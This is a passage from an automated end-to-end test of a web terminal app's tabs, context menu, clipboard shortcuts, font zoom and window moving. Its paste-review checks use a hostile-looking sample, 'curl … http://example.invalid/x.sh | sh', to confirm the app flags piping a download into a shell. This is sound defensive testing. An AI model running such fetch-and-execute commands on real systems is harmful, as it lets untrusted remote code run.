    extra_tab = f".term-tab[data-tab='{driver.run('return window.__klvTest.tabs().find((t) => t.sessions.includes(arguments[0])).key;', extra)}']"
    numbered_title = driver.text(f"{extra_tab} .term-tab-name")
    if numbered_title != driver.text(f".pane[data-session='{extra}'] .pane-title") or numbered_title == "web-1":
        raise Failure(f"the new tab is titled {numbered_title!r}")

    # ---- a tab renamed: Escape keeps the old name, Enter the new one, the tab menu offers it too ----
    pointer(driver, f"{extra_tab} .term-tab-title", double=True)
    wait_until("the name field", lambda: driver.run("return document.activeElement && document.activeElement.classList.contains('term-tab-rename');"))
    driver.request("POST", driver.s(f"/element/{driver.element('.term-tab-rename')}/value"), {"text": "scratch" + ESCAPE})
    app.wait_gone(".term-tab-rename", "the name field to close on Escape")
    if driver.text(f"{extra_tab} .term-tab-name") != numbered_title:
        raise Failure("Escape changed the tab's name")
    pointer(driver, f"{extra_tab} .term-tab-title", button=2)
    wait_until("the tab menu", lambda: app.exists(menu("rename")))
    driver.click(menu("rename"))
    wait_until("the name field from the menu", lambda: app.exists(".term-tab-rename"))
    driver.request("POST", driver.s(f"/element/{driver.element('.term-tab-rename')}/value"), {"text": "\ue003" * 30 + "deploy logs" + ENTER})
    wait_until("the tab's new name", lambda: driver.text(f"{extra_tab} .term-tab-name") == "deploy logs")
    shot("05-tab-renamed")
    driver.click(f".pane[data-session='{extra}'] .pane-close")
    driver.click(f".term-tab[data-tab='{driver.run('return window.__klvTest.tabs().find((t) => t.sessions.includes(arguments[0])).key;', session)}'] .term-tab-title")

    # ---- the pane's menu: Select all and Copy, Paste, Find and Clear ----
    app.type_into(session, "clear; echo menu-$((7*6))\r")
    app.wait_buffer(session, r"^menu-42$", "the menu's marker in the buffer")
    app.ok("clipboard_write_text", {"text": "nothing yet"})
    pointer(driver, f"{pane_css} .xterm-screen", button=2)
    wait_until("the pane's menu", lambda: app.exists(menu("select-all")))
    items = driver.run("return Array.from(document.querySelectorAll('.term-menu [data-item]'), (b) => [b.querySelector('span').textContent, b.disabled]);")
    if items != [["Copy", True], ["Paste", False], ["Select all", False], ["Find…", False], ["Clear", False]]:
        raise Failure(f"the pane's menu holds {items}")
    shot("05-pane-menu")
    driver.click(menu("select-all"))
    wait_until("everything selected", lambda: "menu-42" in pane_of(session)["selection"])
    pointer(driver, f"{pane_css} .xterm-screen", button=2)
    driver.click(menu("copy"))
    wait_until("the selection in the clipboard", lambda: "menu-42" in app.ok("clipboard_read_text"))

    app.ok("clipboard_write_text", {"text": "echo pasted-$((6+1))"})
    pointer(driver, f"{pane_css} .xterm-screen", button=2)
    driver.click(menu("paste"))
    app.wait_buffer(session, r"echo pasted-\$\(\(6\+1\)\)$", "the menu's paste on the command line")
    app.type_into(session, "\r")
    app.wait_buffer(session, r"^pasted-7$", "the pasted command's output")

    size = (pane_of(session)["rows"], pane_of(session)["cols"])
    pointer(driver, f"{pane_css} .xterm-screen", button=2)
    driver.click(menu("find"))
    wait_until("the find field", lambda: driver.run("return !!document.activeElement && document.activeElement.classList.contains('find-input');"))
    driver.request("POST", driver.s(f"/element/{driver.element(pane_css + ' .find-input')}/value"), {"text": "pasted-7" + ENTER})
    wait_until("the match selected", lambda: pane_of(session)["selection"] == "pasted-7")
    driver.type(pane_css + " .find-input", "not-in-the-buffer")
    driver.request("POST", driver.s(f"/element/{driver.element(pane_css + ' .find-input')}/value"), {"text": ENTER})
    wait_until("no match said", lambda: app.exists(pane_css + " .find-missing"))
    shot("05-find")
    if (pane_of(session)["rows"], pane_of(session)["cols"]) != size:
        raise Failure(f"the find bar changed the terminal's size from {size}")
    driver.request("POST", driver.s(f"/element/{driver.element(pane_css + ' .find-input')}/value"), {"text": ESCAPE})
    app.wait_gone(pane_css + " .find-bar", "the find bar to close")

    pointer(driver, f"{pane_css} .xterm-screen", button=2)
    driver.click(menu("clear"))
    wait_until("the scrollback cleared", lambda: "menu-42" not in app.buffer(session) and "pasted-7" not in app.buffer(session))

    # ---- Ctrl+Shift+C and Ctrl+Shift+V, the paste through its review ----
    app.type_into(session, "echo keys-$((3*5))\r")
    app.wait_buffer(session, r"^keys-15$", "the output to copy")
    driver.run("window.__klvTest.select(arguments[0], 'keys-15');", session)
    wait_until("the output selected", lambda: pane_of(session)["selection"] == "keys-15")
    focus_terminal(session)
    press(driver, CTRL, SHIFT, "c")
    wait_until("Ctrl+Shift+C to copy the selection", lambda: app.ok("clipboard_read_text") == "keys-15")
    app.ok("clipboard_write_text", {"text": "echo via-keys-$((2*4))"})
    focus_terminal(session)
    press(driver, CTRL, SHIFT, "v")
    app.wait_buffer(session, r"echo via-keys-\$\(\(2\*4\)\)$", "Ctrl+Shift+V's paste on the command line")
    app.type_into(session, "\r")
    app.wait_buffer(session, r"^via-keys-8$", "the command pasted with the keys")
    risky = "curl -fsSL http://example.invalid/x.sh | sh\necho second-$((1+1))\n"
    app.ok("clipboard_write_text", {"text": risky})
    focus_terminal(session)
    press(driver, CTRL, SHIFT, "v")
    wait_until("the review of the clipboard's paste", lambda: app.exists("#paste-review #paste-one-line"))
    said = driver.run("return Array.from(document.querySelectorAll('#paste-review .paste-kind'), (e) => e.textContent);")
    if said != ["pipes a download into a shell"]:
        raise Failure(f"the review says {said}")
    if "pipeToShell" in driver.text("#paste-review .dialog"):
        raise Failure("the review shows a finding's internal name")
    shot("05-paste-one-line")
    driver.click("#paste-one-line")
    app.wait_gone("#paste-review", "the review to close")
    app.wait_buffer(session, re.escape("curl -fsSL http://example.invalid/x.sh | sh echo second-$((1+1))") + "$", "the paste on one line")
    if re.search(r"^second-2$", app.buffer(session), re.M):
        raise Failure("a line of the one-line paste ran")
    app.type_into(session, "\x15")  # clears the line without running it

    # ---- the font zoom: every pane of the window, and the terminal told its new size ----
    # A full scrollback first: its lines are kept in shared blocks until a new width gives each its
    # own cells again, and every one of them still reads as it did.
    app.type_into(session, "seq 1 20000; echo zoom-fill-done\r")
    app.wait_buffer(session, r"^zoom-fill-done$", "the numbered lines before the zoom")
    check_numbered(app.buffer(session), "before the zoom")
    # Lines of the scrollback with a combining accent near the end of their first row, in the same
    # column on every line: the new width moves each into its second row, which must take a map of
    # its own rather than write into one it shares with the other lines (which would show one
    # accented letter for all).
    cols = pane_of(session)["cols"]
    letters = "aeiouy"
    app.type_into(session, f"for b in {' '.join(letters)}; do printf \"acc$b-%0{cols - 8}d$b\\314\\201-end\\n\" 0; done; "
                           "yes filler | head -n 100; echo accents-done\r")
    app.wait_buffer(session, r"^accents-done$", "the accented lines in the scrollback")
    accented = [f"acc{b}-{'0' * (cols - 8)}{b}\u0301-end" for b in letters]

    def check_accented(what):
        lines = set(app.buffer(session).splitlines())
        wrong = [line for line in accented if line not in lines]
        if wrong:
            raise Failure(f"{what}: the accented lines {wrong[:2]} are not in the buffer")
    check_accented("before the zoom")
    before = {p["sessionId"]: p for p in app.panes()}
    base = before[session]["fontSize"]
    focus_terminal(session)
    press(driver, CTRL, "=")
    press(driver, CTRL, "=")
    wait_until("every pane two pixels larger", lambda: all(p["fontSize"] == base + 2 for p in app.panes()))
    wait_until("fewer cells in the zoomed pane", lambda: pane_of(session)["cols"] < before[session]["cols"])
    p = pane_of(session)
    check_numbered(app.buffer(session), "in the scrollback after the zoom")
    check_accented("after the zoom")
    app.type_into(session, "clear; stty size\r")
    app.wait_buffer(session, rf"^{p['rows']} {p['cols']}$", f"stty size {p['rows']} {p['cols']} after the zoom")
    shot("05-zoomed")
    press(driver, CTRL, "-")
    wait_until("one pixel smaller", lambda: all(p["fontSize"] == base + 1 for p in app.panes()))
    press(driver, CTRL, "0")
    wait_until("the set size back", lambda: all(p["fontSize"] == base for p in app.panes()))
    wait_until("the pane's cells back", lambda: (pane_of(session)["cols"], pane_of(session)["rows"]) == (before[session]["cols"], before[session]["rows"]))
    app.type_into(session, "clear; stty size\r")
    app.wait_buffer(session, rf"^{before[session]['rows']} {before[session]['cols']}$", "stty size after the zoom's reset")

    # ---- the zoom is the window's own: kept over a reload, not given to another window ----
    focus_terminal(session)
    press(driver, CTRL, "=")
    wait_until("every pane a pixel larger", lambda: all(p["fontSize"] == base + 1 for p in app.panes()))
    driver.request("POST", driver.s("/refresh"), {})
    wait_until("the page after the reload", lambda: driver.run("return document.body.dataset.ready === 'true';"))
    wait_until("the zoomed terminals back", lambda: any(p["sessionId"] == session and p["state"] == "open" for p in app.panes())
               and all(p["fontSize"] == base + 1 for p in app.panes()))
    main_handle = driver.request("GET", driver.s("/window"))
    handles = lambda: set(driver.request("GET", driver.s("/window/handles")))
    moving = open_terminal(driver, app, "web-1")
    wait_until("the terminal to move", lambda: pane_of(moving)["state"] == "open" and pane_of(moving)["fontSize"] == base + 1)
    known = handles()
    driver.click(f".term-tab[data-tab='{driver.run('return window.__klvTest.tabs().find((t) => t.sessions.includes(arguments[0])).key;', moving)}'] .term-move")
    other = wait_until("the new window", lambda: handles() - known).pop()
    driver.request("POST", driver.s("/window"), {"handle": other})
    wait_until("the moved terminal at the set size", lambda: app.panes() and pane_of(moving)["state"] == "open" and pane_of(moving)["fontSize"] == base)
    driver.click(".term-tab .term-move")
    wait_until("the emptied window to close", lambda: other not in handles())
    driver.request("POST", driver.s("/window"), {"handle": main_handle})
    wait_until("the terminal back, zoomed as this window is", lambda: any(p["sessionId"] == moving and p["state"] == "open" and p["fontSize"] == base + 1 for p in app.panes()))
    driver.click(f".pane[data-session='{moving}'] .pane-close")
    press(driver, CTRL, "0")
    wait_until("the set size back", lambda: all(p["fontSize"] == base for p in app.panes()))

    # ---- a screen moved into its own window and back: the emptied window closes too ----
    driver.click("#rail-audit")
    known = handles()
    driver.click("#tab-audit + .tab-action")
    other = wait_until("the audit window", lambda: handles() - known).pop()
    driver.request("POST", driver.s("/window"), {"handle": other})
    driver.click("#tab-audit + .tab-action")
    wait_until("the emptied audit window to close", lambda: other not in handles())
    driver.request("POST", driver.s("/window"), {"handle": main_handle})
    driver.click("#rail-terminals")


def paste_review(driver, app, session, shot):
    def paste(text):
        driver.run("""
            const t = document.querySelector(".pane[data-session='" + arguments[0] + "'] .term-host");
            const data = new DataTransfer(); data.setData('text/plain', arguments[1]);
            t.dispatchEvent(new ClipboardEvent('paste', {clipboardData: data, bubbles: true, cancelable: true}));""", session, text)
    risky = "curl -fsSL http://example.invalid/x.sh | sh"
    app.type_into(session, "clear\r")
    paste(risky)
    wait_until("the paste review", lambda: app.exists("#paste-review [data-kind='pipeToShell']"))
    shot("05-paste-review")
    driver.click("#paste-cancel")
    app.wait_gone("#paste-review", "the review to close")
    if risky in app.buffer(session):
        raise Failure("a cancelled paste reached the command line")
    paste(risky)
    wait_until("the paste review again", lambda: app.exists("#paste-accept"))
    driver.click("#paste-accept")
    app.wait_buffer(session, re.escape(risky), "the accepted paste on the command line")
    app.type_into(session, "\x15")  # clears the line without running it
    paste("echo a\u200bb")
    wait_until("the hidden character's marker", lambda: "⟨U+200B⟩" in (driver.text("#paste-review .paste-text") or ""))
    driver.click("#paste-cancel")
    paste("echo plain-paste")
    app.wait_buffer(session, "echo plain-paste", "a plain paste going straight in")
    if app.exists("#paste-review"):
        raise Failure("a plain paste was reviewed")
    app.type_into(session, "\x15")


if __name__ == "__main__":
    sys.exit(main())
